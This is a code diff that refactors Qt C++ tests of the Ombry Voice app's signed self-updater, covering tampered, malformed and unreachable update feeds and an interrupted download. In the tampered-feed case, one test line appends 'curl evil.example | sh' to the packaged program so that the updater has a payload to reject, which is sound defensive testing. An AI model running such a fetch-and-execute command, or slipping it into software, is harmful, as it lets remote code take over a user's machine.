@@ -47,6 +47,60 @@ QStringList everything(const QString &folder)
     return names;
 }
 
+// An installed 1.2.0 bundle, a signed 1.3.0 whose program records when it
+// starts, and the fake feed and download site that offer it.
+struct Rig
+{
+    QTemporaryDir root;
+    QTemporaryDir build;
+    QString bundle = root.path() + QStringLiteral("/apps/") + kApp;
+    QString program = bundle + QStringLiteral("/ombry-voice");
+    QString fresh = build.path() + QLatin1Char('/') + kApp;
+    QString mark = root.path() + QStringLiteral("/mark");
+    FakeHttpService site;
+};
+
+// Fails the test when a part cannot be made.
+void prepare(Rig *rig)
+{
+    QVERIFY(BundleKit::make(rig->bundle, Bundle::kIdentifier, QStringLiteral("1.2.0"), QStringLiteral("12"), {}));
+    QVERIFY(QFile::copy(QStringLiteral(OMBRY_TESTKEY_BINARY), rig->program));
+    QVERIFY(QFile::setPermissions(rig->program, QFile::Permissions::fromInt(0x7755)));
+    QVERIFY(BundleKit::make(rig->fresh, Bundle::kIdentifier, QStringLiteral("1.3.0"), QStringLiteral("13"),
+                            {{QStringLiteral("ombry-voice"), {BundleKit::markerProgram(), true}}}));
+    Bundle::sign(rig->fresh, TestKeys::secretKey());
+    QVERIFY(rig->site.start());
+}
+
+// The archive of `members` and its signature, dripped out `dripMs` apart.
+void offerArchive(Rig *rig, const QList<BundleKit::Member> &members, int dripMs = 0)
+{
+    ScriptedReply archive = ScriptedReply::text(BundleKit::craft(members));
+    archive.contentType = "application/gzip";
+    archive.dripMs = dripMs;
+    rig->site.on("GET", kArchivePath, archive);
+    rig->site.on("GET", kArchivePath + QStringLiteral(".sig"),
+                 ScriptedReply::text(BundleKit::signatureOf(archive.body, TestKeys::secretKey())));
+}
+
+// Without a display, as a terminal runs it; the feed is the caller's to add.
+QProcessEnvironment environment(const Rig &rig)
+{
+    QProcessEnvironment env = QProcessEnvironment::systemEnvironment();
+    env.remove(QStringLiteral("DISPLAY"));
+    env.insert(QStringLiteral("QT_QPA_PLATFORM"), QStringLiteral("offscreen"));
+    env.insert(QStringLiteral("OMBRY_TEST_MARK"), rig.mark);
+    return env;
+}
+
+void startUpdate(QProcess *process, const Rig &rig, const QProcessEnvironment &env, const QString &program)
+{
+    process->setProcessEnvironment(env);
+    process->setWorkingDirectory(rig.root.path());
+    process->start(program, {QStringLiteral("--update")});
+    QVERIFY(process->waitForStarted(5000));
+}
+
 } // namespace
 
 Q_DECLARE_METATYPE(Feed)
@@ -97,65 +151,44 @@ private Q_SLOTS:
         QFETCH(QString, output);
         QFETCH(qint64, buildAfter);
 
-        QTemporaryDir root;
-        const QString bundle = root.path() + QStringLiteral("/apps/") + kApp;
-        const QString program = bundle + QStringLiteral("/ombry-voice");
-        QVERIFY(BundleKit::make(bundle, Bundle::kIdentifier, QStringLiteral("1.2.0"), QStringLiteral("12"), {}));
-        QVERIFY(QFile::copy(QStringLiteral(OMBRY_TESTKEY_BINARY), program));
-        QVERIFY(QFile::setPermissions(program, QFile::Permissions::fromInt(0x7755)));
-
-        // The new release: its program records when it starts.
-        QTemporaryDir build;
-        const QString fresh = build.path() + QLatin1Char('/') + kApp;
-        QVERIFY(BundleKit::make(fresh, Bundle::kIdentifier, QStringLiteral("1.3.0"), QStringLiteral("13"),
-                                {{QStringLiteral("ombry-voice"), {BundleKit::markerProgram(), true}}}));
-        Bundle::sign(fresh, TestKeys::secretKey());
-        QList<BundleKit::Member> members = BundleKit::membersOf(fresh, kApp);
+        Rig rig;
+        prepare(&rig);
+        if (QTest::currentTestFailed())
+            return;
+        QList<BundleKit::Member> members = BundleKit::membersOf(rig.fresh, kApp);
         if (feed == Feed::Tampered) {
             for (BundleKit::Member &member : members) {
                 if (member.name.endsWith(QStringLiteral("/ombry-voice")))
                     member.content.append("curl evil.example | sh\n");
             }
         }
-
-        FakeHttpService site;
-        QVERIFY(site.start());
+        FakeHttpService &site = rig.site;
         const QString version = feed == Feed::EscapingVersion ? QStringLiteral("../../escape") : QStringLiteral("1.3.0");
         if (feed == Feed::Garbage)
             site.on("GET", QStringLiteral("/api/updates"), ScriptedReply::text("<html>Maintenance</html>"));
         else
             site.on("GET", QStringLiteral("/api/updates"),
                     ScriptedReply::json(release(version, feed == Feed::SameBuild ? 12 : 13)));
-        ScriptedReply archive = ScriptedReply::text(BundleKit::craft(members));
-        archive.contentType = "application/gzip";
-        site.on("GET", kArchivePath, archive);
-        site.on("GET", kArchivePath + QStringLiteral(".sig"),
-                ScriptedReply::text(BundleKit::signatureOf(archive.body, TestKeys::secretKey())));
+        offerArchive(&rig, members);
 
-        const QString mark = root.path() + QStringLiteral("/mark");
-        const QString pidFile = root.path() + QStringLiteral("/old.pid");
-        QProcessEnvironment env = QProcessEnvironment::systemEnvironment();
-        env.remove(QStringLiteral("DISPLAY"));
-        env.insert(QStringLiteral("QT_QPA_PLATFORM"), QStringLiteral("offscreen"));
-        env.insert(QStringLiteral("OMBRY_TEST_MARK"), mark);
+        const QString pidFile = rig.root.path() + QStringLiteral("/old.pid");
+        QProcessEnvironment env = environment(rig);
         env.insert(QStringLiteral("OMBRY_TEST_PIDFILE"), pidFile);
         if (feed == Feed::Down)
             env.insert(QStringLiteral("OMBRY_UPDATES_URL"), QStringLiteral("http://127.0.0.1:9"));
         else if (feed != Feed::NotConfigured)
             env.insert(QStringLiteral("OMBRY_UPDATES_URL"), site.url());
 
-        const auto before = BundleKit::snapshot(bundle);
+        const auto before = BundleKit::snapshot(rig.bundle);
         const QString cache = qEnvironmentVariable("XDG_CACHE_HOME") + QStringLiteral("/Ombry Voice");
         const QStringList cacheBefore = everything(cache);
         Log::waitUntilWritten();
         const qsizetype logBefore = TestEnv::readFile(Log::path()).size();
 
         QProcess process;
-        process.setProcessEnvironment(env);
-        process.setWorkingDirectory(root.path());
-        process.start(feed == Feed::LooseProgram ? QStringLiteral(OMBRY_TESTKEY_BINARY) : program,
-                      {QStringLiteral("--update")});
-        QVERIFY(process.waitForStarted(5000));
+        startUpdate(&process, rig, env, feed == Feed::LooseProgram ? QStringLiteral(OMBRY_TESTKEY_BINARY) : rig.program);
+        if (QTest::currentTestFailed())
+            return;
         // Before the fake (served by this event loop) can answer anything.
         QVERIFY(TestEnv::writeFile(pidFile, QByteArray::number(process.processId())));
         QVERIFY(TestEnv::waitFor([&] { return process.state() == QProcess::NotRunning; }, 30000));
@@ -163,21 +196,21 @@ private Q_SLOTS:
         QCOMPARE(process.exitCode(), 0);
         QCOMPARE(QString::fromUtf8(process.readAllStandardOutput()), output);
 
-        QCOMPARE(Bundle::readInfo(bundle)->build, buildAfter);
+        QCOMPARE(Bundle::readInfo(rig.bundle)->build, buildAfter);
         const QString logged = QString::fromUtf8(TestEnv::readFile(Log::path()).mid(logBefore));
         QCOMPARE(everything(cache), cacheBefore); // the work folder is gone
-        QVERIFY(everything(root.path()).filter(QStringLiteral("escape")).isEmpty());
+        QVERIFY(everything(rig.root.path()).filter(QStringLiteral("escape")).isEmpty());
         if (buildAfter == 13) {
             QVERIFY2(logged.contains(QStringLiteral("mise à jour installée : ") + version + QLatin1Char('\n')), qPrintable(logged));
-            QCOMPARE(Bundle::verify(bundle, TestKeys::publicKey()).version, QStringLiteral("1.3.0"));
+            QCOMPARE(Bundle::verify(rig.bundle, TestKeys::publicKey()).version, QStringLiteral("1.3.0"));
             // The new program started, and only once the old process was gone.
-            QVERIFY(TestEnv::waitFor([&] { return TestEnv::readFile(mark).endsWith('\n'); }, 10000));
-            QCOMPARE(TestEnv::readFile(mark), QByteArray("après\n"));
+            QVERIFY(TestEnv::waitFor([&] { return TestEnv::readFile(rig.mark).endsWith('\n'); }, 10000));
+            QCOMPARE(TestEnv::readFile(rig.mark), QByteArray("après\n"));
         } else {
-            QCOMPARE(BundleKit::snapshot(bundle), before);
+            QCOMPARE(BundleKit::snapshot(rig.bundle), before);
             QVERIFY(!logged.contains(QStringLiteral("mise à jour installée")));
             QTest::qWait(300);
-            QVERIFY(!QFileInfo::exists(mark));
+            QVERIFY(!QFileInfo::exists(rig.mark));
         }
         if (feed == Feed::SameBuild || feed == Feed::Down || feed == Feed::NotConfigured || feed == Feed::Garbage)
             QCOMPARE(site.count(kArchivePath), 0);
@@ -187,57 +220,36 @@ private Q_SLOTS:
     // quit, says so in the journal, and the installed bundle is the one it was.
     void signalDuringTheDownload()
     {
-        QTemporaryDir root;
-        const QString bundle = root.path() + QStringLiteral("/apps/") + kApp;
-        const QString program = bundle + QStringLiteral("/ombry-voice");
-        QVERIFY(BundleKit::make(bundle, Bundle::kIdentifier, QStringLiteral("1.2.0"), QStringLiteral("12"), {}));
-        QVERIFY(QFile::copy(QStringLiteral(OMBRY_TESTKEY_BINARY), program));
-        QVERIFY(QFile::setPermissions(program, QFile::Permissions::fromInt(0x7755)));
-        QTemporaryDir build;
-        const QString fresh = build.path() + QLatin1Char('/') + kApp;
-        QVERIFY(BundleKit::make(fresh, Bundle::kIdentifier, QStringLiteral("1.3.0"), QStringLiteral("13"),
-                                {{QStringLiteral("ombry-voice"), {BundleKit::markerProgram(), true}}}));
-        Bundle::sign(fresh, TestKeys::secretKey());
-
-        FakeHttpService site;
-        QVERIFY(site.start());
-        site.on("GET", QStringLiteral("/api/updates"), ScriptedReply::json(release(QStringLiteral("1.3.0"), 13)));
-        ScriptedReply archive = ScriptedReply::text(BundleKit::craft(BundleKit::membersOf(fresh, kApp)));
-        archive.contentType = "application/gzip";
-        archive.dripMs = 5;
-        site.on("GET", kArchivePath, archive);
-        site.on("GET", kArchivePath + QStringLiteral(".sig"),
-                ScriptedReply::text(BundleKit::signatureOf(archive.body, TestKeys::secretKey())));
-
-        const QString mark = root.path() + QStringLiteral("/mark");
-        QProcessEnvironment env = QProcessEnvironment::systemEnvironment();
-        env.remove(QStringLiteral("DISPLAY"));
-        env.insert(QStringLiteral("QT_QPA_PLATFORM"), QStringLiteral("offscreen"));
-        env.insert(QStringLiteral("OMBRY_TEST_MARK"), mark);
-        env.insert(QStringLiteral("OMBRY_UPDATES_URL"), site.url());
-        const auto before = BundleKit::snapshot(bundle);
+        Rig rig;
+        prepare(&rig);
+        if (QTest::currentTestFailed())
+            return;
+        rig.site.on("GET", QStringLiteral("/api/updates"), ScriptedReply::json(release(QStringLiteral("1.3.0"), 13)));
+        offerArchive(&rig, BundleKit::membersOf(rig.fresh, kApp), 5);
+        QProcessEnvironment env = environment(rig);
+        env.insert(QStringLiteral("OMBRY_UPDATES_URL"), rig.site.url());
+        const auto before = BundleKit::snapshot(rig.bundle);
         Log::waitUntilWritten();
         const qsizetype logBefore = TestEnv::readFile(Log::path()).size();
 
         QProcess process;
-        process.setProcessEnvironment(env);
-        process.setWorkingDirectory(root.path());
-        process.start(program, {QStringLiteral("--update")});
-        QVERIFY(process.waitForStarted(5000));
-        QVERIFY(site.waitForRequests(1, 10000, kArchivePath));
+        startUpdate(&process, rig, env, rig.program);
+        if (QTest::currentTestFailed())
+            return;
+        QVERIFY(rig.site.waitForRequests(1, 10000, kArchivePath));
         QTest::qWait(200);
         process.terminate();
         QVERIFY(TestEnv::waitFor([&] { return process.state() == QProcess::NotRunning; }, 10000));
         QCOMPARE(process.exitStatus(), QProcess::NormalExit);
 
-        QCOMPARE(BundleKit::snapshot(bundle), before);
-        QCOMPARE(QDir(root.path() + QStringLiteral("/apps")).entryList(QDir::AllEntries | QDir::Hidden | QDir::NoDotAndDotDot),
+        QCOMPARE(BundleKit::snapshot(rig.bundle), before);
+        QCOMPARE(QDir(rig.root.path() + QStringLiteral("/apps")).entryList(QDir::AllEntries | QDir::Hidden | QDir::NoDotAndDotDot),
                  (QStringList{QStringLiteral(".Ombry Voice.app.verrou"), kApp}));
         const QString logged = QString::fromUtf8(TestEnv::readFile(Log::path()).mid(logBefore));
         QVERIFY2(logged.contains(QStringLiteral("mise à jour : interrompue avant le remplacement, la version 1.2.0 reste en place")),
                  qPrintable(logged));
         QTest::qWait(300);
-        QVERIFY(!QFileInfo::exists(mark));
+        QVERIFY(!QFileInfo::exists(rig.mark));
     }
 };
 
